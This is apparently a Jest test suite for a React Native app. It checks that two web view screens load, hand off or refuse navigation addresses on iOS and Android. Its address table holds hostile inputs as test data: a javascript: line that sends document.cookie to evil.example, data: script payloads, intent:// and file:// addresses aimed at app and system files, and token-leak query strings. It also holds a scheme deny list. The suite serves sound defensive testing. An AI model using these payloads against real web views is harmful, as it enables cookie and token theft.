import { act, render, screen } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import { LoadingUrlPage } from '../../../widget/LoadingUrlPage';
import { mountApp, settle, unmountApp } from '../../../widget/test_support/nav_harness';
import { LocalStorage } from '../../locsto/local_storage';
import { NavUtils } from '../nav_utils';

// The real react-native-webview runs on both web page screens; only its native module (the OS side,
// which receives the allow/deny answer) is faked. The launcher runs for real as well, down to Linking.
jest.mock('react-native-webview/lib/NativeRNCWebViewModule', () => ({
  __esModule: true,
  default: { shouldStartLoadWithLockIdentifier: jest.fn(), isFileUploadSupported: jest.fn() },
}));
const nativeModule = jest.requireMock('react-native-webview/lib/NativeRNCWebViewModule').default as {
  shouldStartLoadWithLockIdentifier: jest.Mock;
};

// Both platforms' builds of the library, chosen per run of the table.
let mockPlatform: 'ios' | 'android' = 'ios';
// requireActual loads each build by its own path, and mockPlatform is read at render time, so a
// single Jest run can cover both platforms.
jest.mock('react-native-webview', () => {
  const React = jest.requireActual<typeof import('react')>('react');
  const builds = {
    ios: jest.requireActual('react-native-webview/lib/WebView.ios').default,
    android: jest.requireActual('react-native-webview/lib/WebView.android').default,
  };
  const WebView = React.forwardRef(function PlatformWebView(props: object, ref) {
    return React.createElement(builds[mockPlatform], { ...props, ref });
  });
  return { __esModule: true, WebView, default: WebView };
});

/**
 * load lets the web view follow the address. outside denies it to the web view but passes it once
 * to Linking.openURL, and refused does neither, leaving only a console line.
 */
type Outcome = 'load' | 'outside' | 'refused';

// The server's fragment list of the in-app web page: app schemes it hands to their apps, and
// fragments that must never send an address out (local files, script, another app's components).
const FRAGMENTS = ['alipays://', 'tel:', 'file:', 'javascript', 'intent'];

// address, full-screen web page (navWv), in-app web page (LoadingUrlPage with FRAGMENTS)
const ADDRESSES: [string, Outcome, Outcome][] = [
  ['https://api.example/next', 'load', 'load'],
  ['http://api.example/next', 'load', 'load'],
  ['HTTPS://API.EXAMPLE/NEXT', 'load', 'load'],
  ['Http://api.example/next', 'load', 'load'],
  ['about:blank', 'load', 'load'],
  ['about:srcdoc', 'load', 'load'],
  ['tel:4008008888', 'outside', 'outside'],
  ['TEL:4008008888', 'outside', 'refused'],
  ['mailto:kefu@example.com?subject=T0KEN-leak', 'outside', 'refused'],
  ['sms:10086?body=T0KEN-leak', 'outside', 'refused'],
  ['SMS:10086', 'outside', 'refused'],
  ['alipays://platformapi/startapp?appId=20000067', 'outside', 'outside'],
  ['ALIPAYS://platformapi/startapp', 'outside', 'refused'],
  ['weixin://dl/business/?t=T0KEN-leak', 'outside', 'refused'],
  ['market://details?id=com.evil', 'outside', 'refused'],
  ['MARKET://details?id=com.evil', 'outside', 'refused'],
  ['http-evil://api.example/?token=T0KEN-leak', 'outside', 'refused'],
  ['HTTPS-evil://api.example/', 'outside', 'refused'],
  ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'refused', 'refused'],
  ['INTENT://scan/#Intent;end', 'refused', 'refused'],
  ['  intent://scan/#Intent;end', 'refused', 'refused'],
  ['file:///data/data/com.orvane.app/shared_prefs/x.xml', 'refused', 'refused'],
  ['FILE:///etc/hosts', 'refused', 'refused'],
  ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'refused', 'refused'],
  ['JAVASCRIPT:alert(1)', 'refused', 'refused'],
  [' javascript:alert(1)', 'refused', 'refused'],
  ['data:text/html,<script>alert(1)</script>', 'refused', 'refused'],
  ['DATA:TEXT/HTML;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'refused', 'refused'],
  ['content://com.android.contacts/contacts', 'refused', 'refused'],
  ['CONTENT://media/external/images', 'refused', 'refused'],
  ['blob:https://api.example/5f1c', 'refused', 'refused'],
  ['Blob:https://api.example/5f1c', 'refused', 'refused'],
  ['vbscript:msgbox(1)', 'refused', 'refused'],
  ['VBScript:msgbox(1)', 'refused', 'refused'],
  ['about:config', 'refused', 'refused'],
  ['ABOUT:blank#x', 'load', 'load'],
  ['/agreement/reg?account=T0KEN-leak', 'refused', 'refused'],
];

let view: ReturnType<typeof render>;
let lines: string[];
let openURL: jest.SpyInstance;
let canOpenURL: jest.SpyInstance;
let browser: jest.SpyInstance;
/**
 * Grows with each request, so an answer can be matched to the request that caused it.
 */
let lock = 0;

const consoleText = (args: unknown[]): string => args.map(String).join(' ');

beforeEach(async () => {
  jest.useFakeTimers();
  lines = [];
  // The three levels share one list, so the exact comparison in the address table fails if an
  // address is printed at one of them.
  for (const level of ['log', 'warn', 'info'] as const)
    jest.spyOn(console, level).mockImplementation((...args: unknown[]) => void lines.push(consoleText(args)));
  openURL = jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
  canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockClear().mockResolvedValue(true);
  browser = jest.spyOn(WebBrowser, 'openBrowserAsync').mockResolvedValue({ type: 'opened' } as never);
  // Stored before the app mounts. The last suite expects this value in the query of a loaded
  // address and nowhere in the console lines of a refused one.
  await LocalStorage.save('account', 'acc-77', 'string');
  view = await mountApp();
});

afterEach(async () => {
  // Unmounting comes before real timers return, so any timer the app clears on the way out still
  // belongs to the fake clock.
  await unmountApp(view);
  jest.restoreAllMocks();
  jest.useRealTimers();
});

/**
 * The last element is an index into an ADDRESSES row: 1 picks the outcome for the full-screen
 * page, 2 the one for the in-app page, which is given FRAGMENTS.
 */
const screens: [string, () => Promise<void>, string, 1 | 2][] = [
  [
    'the full-screen web page',
    async () => {
      NavUtils.navWebView(null, 'https://api.example/h5/chat', '客服');
    },
    'wvPageWebView',
    1,
  ],
  [
    'the in-app web page',
    async () => {
      void NavUtils.navigatorToPage(null, new LoadingUrlPage('申请', 'https://api.example/apply', FRAGMENTS));
    },
    'urlWebView',
    2,
  ],
];

/** A navigation request as the OS raises it; answers what the library told the OS. */
function navigate(testID: string, url: string): boolean {
  lock += 1;
  // Earlier answers are dropped so that the single-call check below counts this request alone.
  nativeModule.shouldStartLoadWithLockIdentifier.mockClear();
  const props = screen.getByTestId(testID).props as {
    onShouldStartLoadWithRequest: (e: { nativeEvent: object }) => void;
  };
  act(() =>
    props.onShouldStartLoadWithRequest({
      nativeEvent: { url, lockIdentifier: lock, navigationType: 'click', isTopFrame: true },
    }),
  );
  expect(nativeModule.shouldStartLoadWithLockIdentifier).toHaveBeenCalledTimes(1);
  // The arguments are the allow or deny answer and the lock identifier; comparing the latter ties
  // the answer to the event just raised.
  const [allowed, id] = nativeModule.shouldStartLoadWithLockIdentifier.mock.calls[0];
  expect(id).toBe(lock);
  return allowed as boolean;
}

describe.each((['ios', 'android'] as const).flatMap((os) => screens.map((s) => [os, ...s] as const)))(
  '%s, %s: every address through the check',
  (os, _name, open, testID, column) => {
    beforeEach(async () => {
      mockPlatform = os;
      await act(open);
      await settle();
      expect(screen.getByTestId(testID)).toBeTruthy();
      lines.length = 0;
    });

    test.each(ADDRESSES)('%s', async (...row) => {
      const [address] = row;
      const outcome = row[column];
      const allowed = navigate(testID, address);
      await settle(20);

      expect(allowed).toBe(outcome === 'load');
      // the library itself never asks the system; only the screen's own rule reaches it, once
      expect(canOpenURL).not.toHaveBeenCalled();
      if (outcome === 'outside') expect(openURL.mock.calls).toEqual([[address]]);
      else expect(openURL).not.toHaveBeenCalled();
      expect(browser).not.toHaveBeenCalled();
      expect(lines.some((l) => l.startsWith("Can't open url"))).toBe(false);
      const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(address.trimStart())?.[1].toLowerCase() ?? '(none)';
      if (outcome === 'refused') expect(lines).toEqual(['web_refused scheme ' + scheme]);
      // the full-screen page writes no address of its own pages, only the scheme of what leaves
      if (outcome === 'outside' && column === 1) expect(lines).toEqual(['web_outside scheme ' + scheme]);
      if (outcome === 'load' && column === 1) expect(lines).toEqual([]);
    });

    if (column === 1)
      test('an app address no app takes: nothing more than its scheme on the console', async () => {
        openURL.mockRejectedValueOnce(
          new Error("Could not open URL 'weixin://dl/business/?t=T0KEN-leak': No Activity found"),
        );
        expect(navigate(testID, 'weixin://dl/business/?t=T0KEN-leak')).toBe(false);
        await settle(20);
        expect(openURL).toHaveBeenCalledTimes(1);
        expect(lines).toEqual(['web_outside scheme weixin', 'web_outside scheme weixin not opened']);
      });
  },
);

describe('the full-screen web page: its own address', () => {
  test.each([
    ['javascript:alert(document.cookie)', false],
    ['tel:4008008888', false],
    ['intent://x#Intent;end', false],
    ['HTTPS://API.EXAMPLE/vip', true],
    ['  https://api.example/vip', true],
  ])('%s: loaded %s', async (address, loaded) => {
    NavUtils.navWebView(null, address, '活动');
    await settle();
    expect(screen.getByText('活动')).toBeTruthy();
    if (loaded) {
      const props = screen.getByTestId('wvPageWebView').props as { source: { uri: string } };
      expect(props.source.uri).toBe(address.trimStart() + '?account=acc-77');
    } else {
      expect(screen.queryByTestId('wvPageWebView')).toBeNull();
      expect(screen.getByText('无法打开此地址')).toBeTruthy();
      // The refused rows already have lower-case schemes, so the part before the first colon can
      // be compared as it stands.
      expect(lines).toContain('web_refused scheme ' + address.split(':')[0]);
      expect(lines.join('\n')).not.toContain('acc-77');
    }
    expect(openURL).not.toHaveBeenCalled();
  });
});
